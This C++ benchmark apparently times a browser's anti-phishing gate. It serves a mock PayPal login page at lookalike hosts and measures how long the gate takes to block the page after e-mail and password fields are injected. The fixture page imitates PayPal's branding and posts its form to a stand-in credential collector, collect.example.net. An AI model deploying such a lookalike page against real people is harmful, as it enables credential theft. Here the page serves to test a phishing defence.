// The time from a sign-in field appearing in a page to the impersonation gate closing over it, as the user
// meets it: the real browser (quorvel-testing, driven through its test hook) opens a page that shows
// PayPal's brand at an address imitating PayPal's, is judged without a form to fill in, and then adds an
// e-mail and a password field; timed from the request that adds them to the "blocked" gate message. Each
// round loads the page afresh. Reports p50 and p95. Run inside scripts/with-test-display (it needs a
// display); the browser must have been built (quorvel-testing).
// Run: build/bench/verdict/sign_in_gate [ROUNDS]
#include <algorithm>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <string>
#include <vector>

#include "shell/e2e/browser_support.h"

using namespace quorvel;
using namespace quorvel::shell::test;
using Clock = std::chrono::steady_clock;

namespace {

// Each round on a host of its own: a host judged an impersonation is remembered, and its next page is held
// before it loads.
std::string round_host(int i) { return "http://s" + std::to_string(i) + ".paypal.help"; }

const char* kPage =
    "<!doctype html><html><head><meta charset=utf-8><title>PayPal: Log in to your account</title></head><body>"
    "<header><img class=logo src=/logo.svg alt=PayPal></header><main><h1>Log in to PayPal</h1>"
    "<form id=f action='https://collect.example.net/submit' method=post><button type=submit>Log In</button></form>"
    "</main><script>document.addEventListener('insert-fields', () => {"
    "  document.getElementById('f').insertAdjacentHTML('afterbegin', \"<input type=email name=email>"
    "<input type=password name=password>\");"
    "});</script></body></html>";

double percentile(std::vector<double> v, double p) {
  std::sort(v.begin(), v.end());
  return v[std::min(v.size() - 1, static_cast<std::size_t>(p * static_cast<double>(v.size())))];
}

}  // namespace

int main(int argc, char** argv) {
  int rounds = argc > 1 ? std::max(1, std::atoi(argv[1])) : 20;
  const char* display = std::getenv("DISPLAY");
  if (display == nullptr || !*display) {
    std::fprintf(stderr, "needs a display: run it inside scripts/with-test-display\n");
    return 1;
  }
  qt::HttpServer server;
  for (int i = 0; i < rounds; ++i) {
    server.route(round_host(i) + "/late",
                 [](const qt::HttpRequest&) { return qt::HttpResponse::text(200, kPage, "text/html"); });
    server.route(round_host(i) + "/logo.svg", [](const qt::HttpRequest&) {
      return qt::HttpResponse::text(200, "<svg xmlns='http://www.w3.org/2000/svg'/>", "image/svg+xml");
    });
  }
  std::string proxy = server.url("");
  if (proxy.ends_with('/')) proxy.pop_back();
  qt::TempDir data;
  Browser b(data.path(), {},
            {{"DISPLAY", display}, {"GIO_USE_PROXY_RESOLVER", "libproxy"}, {"http_proxy", proxy},
             {"no_proxy", "127.0.0.1,localhost"}});
  if (!b.wait_ready()) {
    std::fprintf(stderr, "the browser did not start: %s\n", b.process().err_so_far().c_str());
    return 1;
  }
  std::vector<double> ms;
  for (int i = 0; i < rounds; ++i) {
    const std::string url = round_host(i) + "/late";
    std::size_t mark = b.messages().size();
    b.send(base::json{{"cmd", "navigate"}, {"url", url}}.dump());
    if (!b.wait_gate_open(url, mark)) {
      std::fprintf(stderr, "round %d: the page was never shown\n", i);
      return 1;
    }
    std::size_t before = b.messages().size();
    auto start = Clock::now();
    b.page_eval("document.dispatchEvent(new Event('insert-fields')); 1");
    auto blocked = b.find_message_after(before, [&](const base::json& m) {
      return is_type(m, "gate") && m.value("state", "") == "blocked" && m.value("url", "") == url;
    });
    if (!blocked) {
      std::fprintf(stderr, "round %d: the gate never closed\n", i);
      return 1;
    }
    ms.push_back(std::chrono::duration<double, std::milli>(Clock::now() - start).count());
  }
  std::printf("sign-in field to gate closed: p50 %.0f ms, p95 %.0f ms (%d rounds)\n", percentile(ms, 0.5),
              percentile(ms, 0.95), rounds);
  return 0;
}
